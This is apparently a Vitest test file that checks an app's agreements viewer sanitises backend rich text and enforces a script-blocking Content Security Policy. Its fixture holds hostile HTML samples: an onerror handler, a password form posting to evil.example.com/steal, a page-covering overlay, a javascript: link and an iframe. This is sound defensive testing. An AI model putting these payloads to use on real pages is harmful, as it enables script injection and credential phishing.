// Backend rich text in the agreements viewer: only reading elements survive, links leave through
// the page stack or the phone.
import { afterEach, describe, expect, it } from 'vitest'
import { openApp, type AppHandle } from './support/harness'

let app: AppHandle | undefined
afterEach(async () => {
  await app?.close()
  app = undefined
})

const VIEWER = '/bundle/pages/server_explan/server_explan?type=0'
const content = (ownHost: string) => [
  '<h3>服务协议</h3><p>第<strong>一</strong>条</p><ol><li>甲</li></ol>',
  '<table><tbody><tr><th>项</th><td colspan="2">乙</td></tr></tbody></table>',
  '<img src="https://cdn.example.com/a.png" alt="图" onerror="window.__hit=1">',
  '<form action="https://evil.example.com/steal"><input type="password" name="pw"><select><option>1</option></select><textarea>t</textarea><button>登录</button></form>',
  '<p style="position:fixed;inset:0;z-index:99999;background:#fff">盖住页面</p>',
  '<video autoplay muted src="https://cdn.example.com/v.mp4"></video><iframe src="https://evil.example.com/"></iframe>',
  '<a href="/pages/registration/registration">注册</a>',
  `<a href="https://${ownHost}/help">帮助</a>`,
  '<a href="https://help.example.com/x">外站</a>',
  '<a href="javascript:window.__hit=2">脚本</a>',
].join('')

describe('rich text from the backend', () => {
  it('keeps text, headings, lists, tables, pictures and links and drops forms, styles, media and scripts', async () => {
    app = await openApp({ path: '/', storage: { launchFlag: 'true' } })
    const { page, backend, fake } = app
    const ownHost = new URL(app.url).host
    await backend.script({ path: 'policy/service', code: 1, data: { content: content(ownHost) }, times: 2 })
    await app.goto(VIEWER)
    const box = page.locator('[data-test=agreement]')
    await box.locator('h3').waitFor({ timeout: 10000 })

    expect(await box.locator('h3, p, ol li, table td, th, img, a').count()).toBe(11)
    expect(await box.locator('form, input, select, textarea, button, video, iframe, [style], [onerror], [action]').count()).toBe(0)
    expect(await box.locator('td').getAttribute('colspan')).toBe('2')
    expect(await box.getByText('脚本').getAttribute('href')).toBeNull()

    await box.getByText('外站').click()
    await box.getByText('帮助').click()
    // Only the host the web view may show leaves for the phone's browser.
    expect((await fake.callsOf('launcher', 'openURL')).map((c) => c.args[0])).toEqual([`https://${ownHost}/help`])
    await box.getByText('脚本').click()
    await box.getByText('注册').click()
    await page.waitForFunction(() => location.pathname === '/pages/registration/registration', null, { timeout: 8000 })
    expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined()
    // Reading the text reports its handler as blocked by the page's script policy; nothing else may fail.
    expect(app.errors.filter((e) => !e.includes("violates the following Content Security Policy directive 'script-src 'self''"))).toEqual([])
  })

  it('the page policy runs no script that is not one of the app\'s own files', async () => {
    app = await openApp({ path: '/', storage: { launchFlag: 'true' } })
    await app.page.locator('#app').waitFor({ state: 'attached' })
    const ran = await app.page.evaluate(async () => {
      const inline = document.createElement('script')
      inline.textContent = 'window.__inline = 1'
      document.body.append(inline)
      const outside = document.createElement('script')
      outside.src = 'https://cdn.example.com/x.js'
      const settled = new Promise((resolve) => {
        outside.onload = () => resolve('loaded')
        outside.onerror = () => resolve('refused')
      })
      document.body.append(outside)
      return { inline: (window as { __inline?: number }).__inline ?? null, outside: await settled }
    })
    expect(ran).toEqual({ inline: null, outside: 'refused' })
  })
})
